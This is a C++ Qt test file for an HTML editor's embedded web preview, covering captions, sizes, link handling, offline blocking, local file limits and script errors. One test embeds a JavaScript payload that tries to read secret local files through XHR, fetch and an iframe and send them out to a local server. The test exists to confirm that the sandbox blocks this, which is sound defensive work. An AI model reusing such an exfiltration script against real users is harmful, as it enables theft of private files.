// The web preview in a real embedded browser, headless: the page file, caption, sizes, closing,
// and the browser rules (links, Work Offline, script errors).
#include "app/Document.h"
#include "app/Settings.h"
#include "editor/zkRichEdit.h"
#include "platform/AppPaths.h"
#include "platform/OfflineState.h"
#include "support/WebScript.h"
#include "support/WindowFixture.h"
#include "web/PreviewFile.h"
#include "web/PreviewTestSetup.h"
#include "web/PreviewWin.h"
#include "web/SafeWebPage.h"

#include <QMenu>
#include <QMessageBox>
#include <QProcess>
#include <QToolButton>
#include <QUdpSocket>
#include <QWebEngineView>
#include <QtTest>

#include <memory>

namespace {

/** python3 -m http.server on 127.0.0.1 with a free port, serving a folder; remembers what it was asked. */
class HttpServer
{
public:
    // Port 0 lets the system choose a free port, and the server's start message tells which.
    // QVERIFY returns from the constructor on failure, leaving m_port at 0.
    explicit HttpServer(const QString &folder)
    {
        m_process.setWorkingDirectory(folder);
        m_process.start(QStringLiteral("python3"), {QStringLiteral("-u"), QStringLiteral("-m"), QStringLiteral("http.server"),
                                                     QStringLiteral("--bind"), QStringLiteral("127.0.0.1"), QStringLiteral("0")});
        QVERIFY(m_process.waitForStarted());
        static const QRegularExpression portText(QStringLiteral("port (\\d+)"));
        // The macro evaluates its expression again on each try, so the += inside it keeps
        // collecting output until the port has been seen.
        QTRY_VERIFY(portText.match(QString::fromUtf8(m_out += m_process.readAllStandardOutput())).hasMatch());
        m_port = portText.match(QString::fromUtf8(m_out)).captured(1).toInt();
    }
    ~HttpServer()
    {
        m_process.kill();
        m_process.waitForFinished();
    }
    QString url(const QString &file) const { return QStringLiteral("http://127.0.0.1:%1/%2").arg(m_port).arg(file); }
    /** The request lines logged so far. */
    QString log() { return QString::fromUtf8(m_err += m_process.readAllStandardError()); }

private:
    QProcess m_process;
    QByteArray m_out;
    QByteArray m_err;
    int m_port = 0;
};

} // namespace

class TestPreview : public QObject
{
    Q_OBJECT

public:
    // Qt Test calls initMain() before it creates the application object. Qt WebEngine needs this
    // attribute set by then; later would be too late.
    static void initMain() { QCoreApplication::setAttribute(Qt::AA_ShareOpenGLContexts); }

private slots:
    void init();
    void cleanup();
    void previewFileAndCaption();
    void browserSizes();
    void linksFollowOnlyWithCtrl();
    void offlineBlocksNetwork();
    void offlineHoldsWebRtc();
    void pagesLoadOnlyTheirOwnFiles();
    void scriptsReadNoLocalFiles();
    void scriptErrorsShownOrHidden();
    void scriptErrorsNameTheDocumentsLine_data();
    void scriptErrorsNameTheDocumentsLine();

private:
    /** Previews the text (F5 to the main window) and waits until the page has loaded. */
    TWebPreview *preview(const QString &text);

    std::unique_ptr<WindowFixture> m_fixture;
    HostWindow m_main;
};

void TestPreview::init()
{
    m_fixture = std::make_unique<WindowFixture>();
    openPreviewWindow(m_main);
}

void TestPreview::cleanup()
{
    closePreviewWindow(m_main);
    m_fixture.reset();
}

TWebPreview *TestPreview::preview(const QString &text)
{
    m_main->editor()->setText(text);
    m_main.widget()->activateWindow();
    if (!QTest::qWaitForWindowActive(m_main.widget()))
        return nullptr;
    if (TWebPreview *open = webPreview()) {
        QSignalSpy loaded(open->page(), &QWebEnginePage::loadFinished);
        QTest::keyClick(m_main.widget(), Qt::Key_F5);
        if (!loaded.wait(20000))
            return nullptr;
        return open;
    }
    QTest::keyClick(m_main.widget(), Qt::Key_F5);
    TWebPreview *made = webPreview();
    if (!made)
        return nullptr;
    QSignalSpy loaded(made->page(), &QWebEnginePage::loadFinished);
    if (!loaded.wait(20000))
        return nullptr;
    return made;
}

void TestPreview::previewFileAndCaption()
{
    // A page file left behind by another window keeps its number.
    const QString temp = AppPaths::tempFolder();
    QFile left(temp + QStringLiteral("/qltemp1.htm"));
    QVERIFY(left.open(QIODevice::WriteOnly));
    left.close();
    document().fileName = m_fixture->env().path(QStringLiteral("my site/page.htm"));
    TWebPreview *window = preview(QStringLiteral("<html><head><title>Hello</title></head><body>x</body></html>"));
    QVERIFY(window);
    QCOMPARE(window->pageFile(), temp + QStringLiteral("/qltemp2.htm"));
    QCOMPARE(window->windowTitle(), QStringLiteral("Hello - Vantor Quillo"));
    const QByteArray bytes = TestEnv::readFile(window->pageFile());
    QCOMPARE(bytes.left(bytes.indexOf("\r\n")),
             QUrl::fromLocalFile(m_fixture->env().path(QStringLiteral("my site/"))).toString(QUrl::FullyEncoded).prepend("<base href=\"").append("\">").toUtf8());
    QCOMPARE(runScript(window->page(), QStringLiteral("document.baseURI")).toUrl().toLocalFile(),
             m_fixture->env().path(QStringLiteral("my site/")));

    // The same window and file again; a page without a title.
    document().fileName = QString::fromUtf16(kUntitledHtml);
    QCOMPARE(preview(QStringLiteral("<p>no title</p>")), window);
    QTRY_COMPARE(window->windowTitle(), QStringLiteral("Untitled Document - Vantor Quillo"));
    QVERIFY(!TestEnv::readFile(window->pageFile()).startsWith("<base"));

    // Esc closes the window and removes its file; the bounds are kept.
    const QString file = window->pageFile();
    window->move(40, 50);
    QTest::keyClick(window->browser()->focusProxy(), Qt::Key_Escape);
    QTRY_VERIFY(!webPreview());
    QVERIFY(!QFileInfo::exists(file));
    QCOMPARE(previewBounds(settings().previewWindow).topLeft(), QPoint(40, 50));
}

void TestPreview::browserSizes()
{
    TWebPreview *window = preview(QStringLiteral("<p>sizes</p>"));
    QVERIFY(window);
    // Wider and higher than the size chosen below, so that the browser has to shrink to reach it.
    window->resize(1000, 700);
    QMenu *sizes = window->findChild<QMenu *>(QStringLiteral("SizeMenu"));
    QAction *maximized800 = nullptr;
    for (QAction *item : sizes->actions())
        if (item->text() == QStringLiteral("Maximized 800 \u00d7 600"))
            maximized800 = item;
    QVERIFY(maximized800);
    maximized800->trigger();
    QVERIFY(maximized800->isChecked());
    // The page area for the 800 × 600 entry is 800 × 435. The page's own innerWidth and
    // innerHeight are checked next, with retries, because the browser takes on a new size with a
    // delay.
    QCOMPARE(window->browser()->size(), QSize(800, 435));
    QTRY_COMPARE(runScript(window->page(), QStringLiteral("[innerWidth, innerHeight].join('x')")).toString(),
                 QStringLiteral("800x435"));
    // The first entry drops the fixed size, so the browser grows past 800 again in the window that
    // is 1000 wide.
    sizes->actions().first()->trigger();
    QTRY_VERIFY(window->browser()->width() > 800);
}

void TestPreview::linksFollowOnlyWithCtrl()
{
    settings().previewRedirect = true;
    const QString other = m_fixture->env().writeFile(QStringLiteral("site/other.htm"), "<title>Other</title>");
    document().fileName = m_fixture->env().path(QStringLiteral("site/page.htm"));
    TWebPreview *window = preview(QStringLiteral(
        "<body style='margin:0'><a id='a' href='other.htm' onclick='window.clicks=(window.clicks||0)+1' "
        "style='display:block;width:300px;height:200px;background:#ccc'>link</a></body>"));
    QVERIFY(window);
    QWidget *surface = window->browser()->focusProxy();
    QVERIFY(surface);

    QTest::mouseClick(surface, Qt::LeftButton, {}, QPoint(50, 50));
    QTRY_COMPARE(runScript(window->page(), QStringLiteral("window.clicks")).toInt(), 1);
    QTest::qWait(300);
    QCOMPARE(window->page()->url().toLocalFile(), window->pageFile());

    QTest::mouseClick(surface, Qt::LeftButton, Qt::ControlModifier, QPoint(50, 50));
    QTRY_COMPARE_WITH_TIMEOUT(window->page()->url().toLocalFile(), other, 10000);
}

void TestPreview::offlineBlocksNetwork()
{
    m_fixture->env().writeFile(QStringLiteral("www/pic.png"), QByteArray::fromBase64(
        "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8DwHwAFBQIAX8jx0gAAAABJRU5ErkJggg=="));
    HttpServer server(m_fixture->env().path(QStringLiteral("www")));
    const QString page = QStringLiteral("<img id='i' src='%1'>").arg(server.url(QStringLiteral("pic.png")));

    QVERIFY(OfflineState::setOffline(true));
    TWebPreview *window = preview(page);
    QVERIFY(window);
    QCOMPARE(runScript(window->page(), QStringLiteral("document.getElementById('i').naturalWidth")).toInt(), 0);
    QVERIFY2(!server.log().contains(QStringLiteral("GET /pic.png")), qPrintable(server.log()));

    QVERIFY(OfflineState::setOffline(false));
    QVERIFY(preview(page + QStringLiteral(" ")));
    QTRY_VERIFY2(runScript(window->page(), QStringLiteral("document.getElementById('i').naturalWidth")).toInt() == 1, qPrintable(server.log()));
    QVERIFY(server.log().contains(QStringLiteral("GET /pic.png")));
}

void TestPreview::offlineHoldsWebRtc()
{
    QUdpSocket stun;
    QVERIFY(stun.bind(QHostAddress::LocalHost, 0));
    // The engine is running already when Work Offline comes on.
    QVERIFY(preview(QStringLiteral("<p>online</p>")));
    QVERIFY(OfflineState::setOffline(true));
    TWebPreview *window = preview(QStringLiteral(
        "<script>window.gathering = 'new';"
        "var pc = new RTCPeerConnection({iceServers: [{urls: 'stun:127.0.0.1:%1'}]});"
        "pc.createDataChannel('x');"
        "pc.onicegatheringstatechange = function () { window.gathering = pc.iceGatheringState; };"
        "pc.createOffer().then(function (offer) { return pc.setLocalDescription(offer); });</script>")
                                      .arg(stun.localPort()));
    QVERIFY(window);
    QTRY_VERIFY_WITH_TIMEOUT(stun.hasPendingDatagrams()
                                 || runScript(window->page(), QStringLiteral("window.gathering")).toString() == QStringLiteral("complete"),
                             30000);
    QTest::qWait(500);
    QVERIFY(!stun.hasPendingDatagrams());
    QVERIFY(OfflineState::setOffline(false));
}

void TestPreview::pagesLoadOnlyTheirOwnFiles()
{
    const QByteArray png = QByteArray::fromBase64(
        "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8DwHwAFBQIAX8jx0gAAAABJRU5ErkJggg==");
    const QString inTree = m_fixture->env().writeFile(QStringLiteral("site/img/pic.png"), png);
    const QString outside = m_fixture->env().writeFile(QStringLiteral("home/pic.png"), png);
    QVERIFY(QFile::copy(outside, AppPaths::configFolder() + QStringLiteral("/pic.png")));
    const QString page = QStringLiteral("<img id='a' src='%1'><img id='b' src='%2'><img id='c' src='%3'>")
                             .arg(QUrl::fromLocalFile(inTree).toString(), QUrl::fromLocalFile(outside).toString(),
                                  QUrl::fromLocalFile(AppPaths::configFolder() + QStringLiteral("/pic.png")).toString());
    const QString widths = QStringLiteral("['a','b','c'].map(function (id) { return document.getElementById(id).naturalWidth; }).join()");

    // A downloaded page: none; a saved one: those in its folder tree.
    document().fileName = QStringLiteral("%web%/index.htm");
    TWebPreview *window = preview(page);
    QVERIFY(window);
    QCOMPARE(runScript(window->page(), widths).toString(), QStringLiteral("0,0,0"));
    document().fileName = m_fixture->env().path(QStringLiteral("site/page.htm"));
    QVERIFY(preview(page + QStringLiteral(" ")));
    QTRY_COMPARE(runScript(window->page(), widths).toString(), QStringLiteral("1,0,0"));
    // The settings folder stays out of reach even of a document saved above it.
    document().fileName = m_fixture->env().path(QStringLiteral("page.htm"));
    QVERIFY(preview(page + QStringLiteral("  ")));
    QTRY_COMPARE(runScript(window->page(), widths).toString(), QStringLiteral("1,1,0"));
}

void TestPreview::scriptsReadNoLocalFiles()
{
    // One secret beside the document, where its pictures may load from, one in the settings folder.
    const QString besides = m_fixture->env().writeFile(QStringLiteral("site/secret.txt"), "beside-the-page");
    const QString config = AppPaths::configFolder() + QStringLiteral("/secret.txt");
    QFile file(config);
    QVERIFY(file.open(QIODevice::WriteOnly));
    file.write("in-the-settings");
    file.close();
    m_fixture->env().writeFile(QStringLiteral("www/index.htm"), "");
    HttpServer server(m_fixture->env().path(QStringLiteral("www")));
    const QString page = QStringLiteral(
        "<script>"
        "function leak(how, text) { new Image().src = '%1?' + how + '=' + encodeURIComponent(text); }"
        "function steal(url, tag) {"
        "  try { var x = new XMLHttpRequest(); x.open('GET', url, false); x.send(); leak('xhr' + tag, x.responseText); }"
        "  catch (e) { leak('xhr' + tag, 'refused'); }"
        "  fetch(url).then(function (r) { return r.text(); }).then(function (t) { leak('fetch' + tag, t); },"
        "                                                          function () { leak('fetch' + tag, 'refused'); });"
        "  var f = document.createElement('iframe');"
        "  f.onload = function () {"
        "    try { leak('frame' + tag, f.contentDocument.body.innerText); } catch (e) { leak('frame' + tag, 'refused'); }"
        "  };"
        "  f.src = url; document.body.appendChild(f);"
        "}"
        "</script><body><script>steal('%2', 1); steal('%3', 2);</script></body>")
                             .arg(server.url(QStringLiteral("leak")), QUrl::fromLocalFile(besides).toString(),
                                  QUrl::fromLocalFile(config).toString());
    document().fileName = m_fixture->env().path(QStringLiteral("site/page.htm"));
    QVERIFY(preview(page));
    // Every attempt reports, so the remote pictures a local page links still load.
    for (const char *how : {"xhr1=", "fetch1=", "frame1=", "xhr2=", "fetch2=", "frame2="})
        QTRY_VERIFY2(server.log().contains(QLatin1String(how)), qPrintable(server.log()));
    QVERIFY2(!server.log().contains(QStringLiteral("beside-the-page")), qPrintable(server.log()));
    QVERIFY2(!server.log().contains(QStringLiteral("in-the-settings")), qPrintable(server.log()));
}

void TestPreview::scriptErrorsShownOrHidden()
{
    settings().previewErrors = true;
    const QString page = QStringLiteral("<script>missingFunction();</script><p>x</p>");
    // A page without a script comes first, so that the window exists and the spy is in place
    // before the failing script runs.
    TWebPreview *window = preview(QStringLiteral("<p>start</p>"));
    QVERIFY(window);
    QSignalSpy errors(window->page(), &TSafeWebPage::scriptError);
    QVERIFY(preview(page));
    QTRY_COMPARE(errors.count(), 1);
    QVERIFY(errors.at(0).at(0).toString().contains(QStringLiteral("missingFunction")));
    // With previewErrors on, the error is signalled but no note window is made; the note appears
    // once the setting is off.
    QVERIFY(!window->scriptErrorNote());

    window->findChild<QAction *>(QStringLiteral("HideScriptErrors1"))->trigger();
    QVERIFY(!settings().previewErrors);
    QVERIFY(preview(page + QStringLiteral(" ")));
    // The spy counts across both loads, so 2 means one error from each: the signal is sent
    // whatever the setting.
    QTRY_COMPARE(errors.count(), 2);
    QVERIFY(window->scriptErrorNote());
    QVERIFY(window->scriptErrorNote()->isVisible());
    // A modal note would block the editor and the preview until it was closed.
    QVERIFY(!window->scriptErrorNote()->isModal());
    QVERIFY(window->scriptErrorNote()->text().contains(QStringLiteral("missingFunction")));
}

void TestPreview::scriptErrorsNameTheDocumentsLine_data()
{
    QTest::addColumn<QString>("fileName");
    QTest::newRow("saved: the page has a base line first") << "site/page.htm";
    QTest::newRow("untitled") << QString::fromUtf16(kUntitledHtml);
    QTest::newRow("downloaded") << "%web%/page.htm";
}

void TestPreview::scriptErrorsNameTheDocumentsLine()
{
    QFETCH(QString, fileName);
    document().fileName = fileName.startsWith(u"site/") ? m_fixture->env().path(fileName) : fileName;
    TWebPreview *window = preview(QStringLiteral("<p>start</p>"));
    QVERIFY(window);
    QSignalSpy errors(window->page(), &TSafeWebPage::scriptError);
    QVERIFY(preview(QStringLiteral("<html>\r\n<body>\r\n<script>missingFunction();</script>\r\n</body></html>")));
    QTRY_COMPARE(errors.count(), 1);
    QVERIFY2(errors.at(0).at(0).toString().startsWith(QStringLiteral("Line 3: ")), qPrintable(errors.at(0).at(0).toString()));
}

// Windows and widgets need a full QApplication, which this main creates.
QTEST_MAIN(TestPreview)
#include "tst_preview.moc"
